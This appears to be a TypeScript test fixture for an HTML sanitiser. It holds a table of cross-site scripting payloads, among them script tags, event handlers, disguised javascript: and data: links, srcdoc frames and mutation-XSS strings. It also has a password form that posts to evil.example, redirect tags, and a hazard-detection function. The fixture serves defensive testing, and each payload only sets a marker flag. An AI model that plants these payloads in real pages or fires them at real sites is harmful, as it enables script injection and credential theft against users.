/**
 * Hostile rich text, as a server, a WordPress site, a commenter or a form's
 * answerer might send it. Each payload carries a visible word (`kept`) that
 * must still be read on the screen, and whatever it would run sets the page's
 * `__pwned` flag to its family's name, so a test sees at once which one got
 * through. The sanitiser's unit tests and the browser suite both use this
 * table.
 */

export const PWNED_FLAG = '__pwned';

export type PayloadFamily =
  | 'script'
  | 'handler'
  | 'javascript-link'
  | 'data-link'
  | 'frame'
  | 'form'
  | 'document'
  | 'style-sheet'
  | 'inline-style'
  | 'kit-class'
  | 'link-target'
  | 'mutation'
  | 'clobbering'
  | 'long-word';

export interface HostilePayload {
  /** a short name, unique in the table */
  name: string;
  family: PayloadFamily;
  html: string;
  /** text that must still be shown (with its markup cleaned, or as written when shown as text) */
  kept: string;
}

const pwn = (name: string) => `window.${PWNED_FLAG}='${name}'`;

/** A word of 600 letters with no place to break. */
export const LONG_WORD = 'بلند'.repeat(150);

export const hostilePayloads: readonly HostilePayload[] = [
  { name: 'script', family: 'script', kept: 'kept-script', html: `<p>kept-script</p><script>${pwn('script')}</script>` },
  {
    name: 'script-split',
    family: 'script',
    kept: 'kept-split',
    html: `<p>kept-split</p><scr<script>x</script>ipt>${pwn('script-split')}</script>`,
  },
  { name: 'img-onerror', family: 'handler', kept: 'kept-img', html: `<p>kept-img <img src=x onerror="${pwn('img-onerror')}"></p>` },
  { name: 'svg-onload', family: 'handler', kept: 'kept-svg', html: `<p>kept-svg</p><svg onload="${pwn('svg-onload')}"><circle r=4 /></svg>` },
  {
    name: 'details-ontoggle',
    family: 'handler',
    kept: 'kept-toggle',
    html: `<details open ontoggle="${pwn('details-ontoggle')}"><summary>kept-toggle</summary></details>`,
  },
  { name: 'js-link', family: 'javascript-link', kept: 'kept-js-link', html: `<a class="hostile-js" href="javascript:${pwn('js-link')}">kept-js-link</a>` },
  {
    name: 'js-link-disguised',
    family: 'javascript-link',
    kept: 'kept-js-disguised',
    html: `<a class="hostile-js" href=" &#x4A;aVa&#x09;ScRiPt&colon;${pwn('js-link-disguised')}">kept-js-disguised</a>`,
  },
  {
    name: 'svg-js-link',
    family: 'javascript-link',
    kept: 'kept-svg-link',
    html: `<p>kept-svg-link</p><svg><a xlink:href="javascript:${pwn('svg-js-link')}"><text x=0 y=14>۱</text></a></svg>`,
  },
  {
    name: 'data-link',
    family: 'data-link',
    kept: 'kept-data-link',
    html: `<a class="hostile-js" href="data:text/html,<script>opener.${PWNED_FLAG}='data-link'</script>">kept-data-link</a>`,
  },
  {
    name: 'data-frame',
    family: 'frame',
    kept: 'kept-data-frame',
    html: `<p>kept-data-frame</p><iframe src="data:text/html,<script>parent.${PWNED_FLAG}='data-frame'</script>"></iframe>`,
  },
  {
    name: 'srcdoc-frame',
    family: 'frame',
    kept: 'kept-srcdoc',
    html: `<p>kept-srcdoc</p><iframe srcdoc="<script>parent.${PWNED_FLAG}='srcdoc-frame'</script>"></iframe>`,
  },
  {
    name: 'js-frame',
    family: 'frame',
    kept: 'kept-js-frame',
    html: `<p>kept-js-frame</p><iframe src="javascript:parent.${PWNED_FLAG}='js-frame'"></iframe>`,
  },
  {
    name: 'form-action',
    family: 'form',
    kept: 'kept-form',
    html: '<form action="https://evil.example/steal" method="post"><p>kept-form</p><input type="password" name="password" placeholder="رمز"><button>بفرست</button></form>',
  },
  {
    name: 'meta-refresh',
    family: 'document',
    kept: 'kept-meta',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>kept-meta</p>',
  },
  { name: 'base-href', family: 'document', kept: 'kept-base', html: '<base href="https://evil.example/"><p>kept-base</p>' },
  {
    name: 'style-hides',
    family: 'style-sheet',
    kept: 'kept-style-hides',
    html: '<p>kept-style-hides</p><style>body, #app, .app-frame { display: none !important; visibility: hidden !important; }</style>',
  },
  {
    name: 'style-overlays',
    family: 'style-sheet',
    kept: 'kept-style-overlays',
    html: '<p>kept-style-overlays</p><style>p::after { content: ""; position: fixed; inset: 0; z-index: 99999; background: #c00; }</style>',
  },
  {
    name: 'inline-overlay',
    family: 'inline-style',
    kept: 'kept-overlay',
    html: '<div style="position: fixed; inset: 0; z-index: 99999; background: #c00; color: #fff">kept-overlay</div>',
  },
  {
    name: 'inline-url',
    family: 'inline-style',
    kept: 'kept-inline-url',
    html: `<p style="color: red; background-image: url(javascript:${pwn('inline-url')}); width: expression(${pwn('inline-url')})">kept-inline-url</p>`,
  },
  {
    name: 'kit-class',
    family: 'kit-class',
    kept: 'kept-kit-class',
    html: '<div class="fixed-full fullscreen z-max bg-negative">kept-kit-class</div>',
  },
  {
    name: 'blank-no-rel',
    family: 'link-target',
    kept: 'kept-blank',
    html: '<a class="hostile-blank" href="https://example.com/" target="_blank">kept-blank</a>',
  },
  {
    name: 'svg-style-mxss',
    family: 'mutation',
    kept: 'kept-svg-mxss',
    html: `<p>kept-svg-mxss</p><svg></p><style><a id="</style><img src=1 onerror=${pwn('svg-style-mxss')}>">`,
  },
  {
    name: 'template',
    family: 'mutation',
    kept: 'kept-template',
    html: `<p>kept-template</p><template><img src=x onerror="${pwn('template')}"></template>`,
  },
  {
    name: 'noscript',
    family: 'mutation',
    kept: 'kept-noscript',
    html: `<p>kept-noscript</p><noscript><p title="</noscript><img src=x onerror=${pwn('noscript')}>"></p></noscript>`,
  },
  {
    name: 'clobbering',
    family: 'clobbering',
    kept: 'kept-clobber',
    html: '<p id="app">kept-clobber</p><img name="getElementById" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">',
  },
  { name: 'long-word', family: 'long-word', kept: LONG_WORD, html: `<p>${LONG_WORD}</p>` },
  // last: its open table and style swallow whatever follows it in one text
  {
    name: 'math-mxss',
    family: 'mutation',
    kept: 'kept-math',
    html: `<p>kept-math</p><math><mtext><table><mglyph><style><img src=x onerror="${pwn('math-mxss')}">`,
  },
];

/** Server-given addresses (a menu row's link, a tag's link, a payment page) that must never be followed. */
export const hostileAddresses: readonly string[] = [
  `javascript:${pwn('address')}`,
  ` JaVaScRiPt:${pwn('address-case')}`,
  `java\tscript:${pwn('address-tab')}`,
  `\u0001javascript:${pwn('address-control')}`,
  `vbscript:msgbox(1)`,
  `data:text/html,<script>opener.${PWNED_FLAG}='address-data'</script>`,
  `blob:https://evil.example/0`,
];

/** Every payload in one text, as one server field might carry them all. */
export const allPayloads = (): string => hostilePayloads.map((p) => p.html).join('\n');

/** The visible words of every payload. */
export const keptWords = (): string[] => hostilePayloads.map((p) => p.kept);

/** Each family once, with the payloads of that family. */
export function payloadFamilies(): Map<PayloadFamily, HostilePayload[]> {
  const families = new Map<PayloadFamily, HostilePayload[]>();
  for (const payload of hostilePayloads) families.set(payload.family, [...(families.get(payload.family) ?? []), payload]);
  return families;
}

/**
 * What is unsafe in a tree of cleaned rich text: a list of findings, empty
 * when the tree is safe. Self-contained, so that a browser test can hand it
 * to the page as it is. Frames are allowed only with `frames` (the WordPress
 * body), and then only sandboxed, without `srcdoc` and from a web address of
 * another origin.
 */
export function findHazards(root: ParentNode, frames = false): string[] {
  const found: string[] = [];
  const textProperties = ['color', 'background-color', 'text-align', 'font-weight', 'font-style', 'text-decoration', 'direction'];
  const banned = ['script', 'style', 'form', 'input', 'button', 'textarea', 'select', 'meta', 'base', 'link', 'template',
    'noscript', 'object', 'embed', 'frame', 'frameset', 'portal'];
  const describe = (el: Element) => `<${el.tagName.toLowerCase()}>`;
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    if (banned.includes(tag)) found.push(`${describe(el)} element`);
    if (tag === 'iframe') {
      if (!frames) found.push('<iframe> element');
      else {
        const src = el.getAttribute('src') ?? '';
        let origin = '';
        try {
          const url = new URL(src, location.href);
          origin = /^https?:$/.test(url.protocol) ? url.origin : '';
        } catch {
          origin = '';
        }
        if (!origin || origin === location.origin) found.push(`<iframe> of ${src || 'no address'}`);
        if (!el.hasAttribute('sandbox')) found.push('<iframe> without sandbox');
      }
    }
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // what a browser reads as the address: no whitespace or control characters
      const value = attr.value.replace(/[\u0000-\u0020\u007f-\u009f]/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`${describe(el)} ${name}`);
      if (['srcdoc', 'action', 'formaction', 'class'].includes(name)) found.push(`${describe(el)} ${name}`);
      if (/(javascript|vbscript):/.test(value)) found.push(`${describe(el)} ${name}=javascript:`);
      if (value.startsWith('data:') && !value.startsWith('data:image/')) found.push(`${describe(el)} ${name}=data:`);
      if (name === 'id' && !attr.value.startsWith('user-content-')) found.push(`${describe(el)} id=${attr.value}`);
      if (name === 'style') {
        for (const declaration of attr.value.split(';')) {
          const property = declaration.split(':')[0].trim().toLowerCase();
          if (property && !textProperties.includes(property)) found.push(`${describe(el)} style ${property}`);
        }
        if (/url\(|expression\(/i.test(attr.value)) found.push(`${describe(el)} style with url() or expression()`);
      }
    }
    if (tag === 'a' && el.getAttribute('target') === '_blank' && !/\bnoopener\b/.test(el.getAttribute('rel') ?? '')) {
      found.push('<a target=_blank> without rel=noopener');
    }
  }
  return found;
}
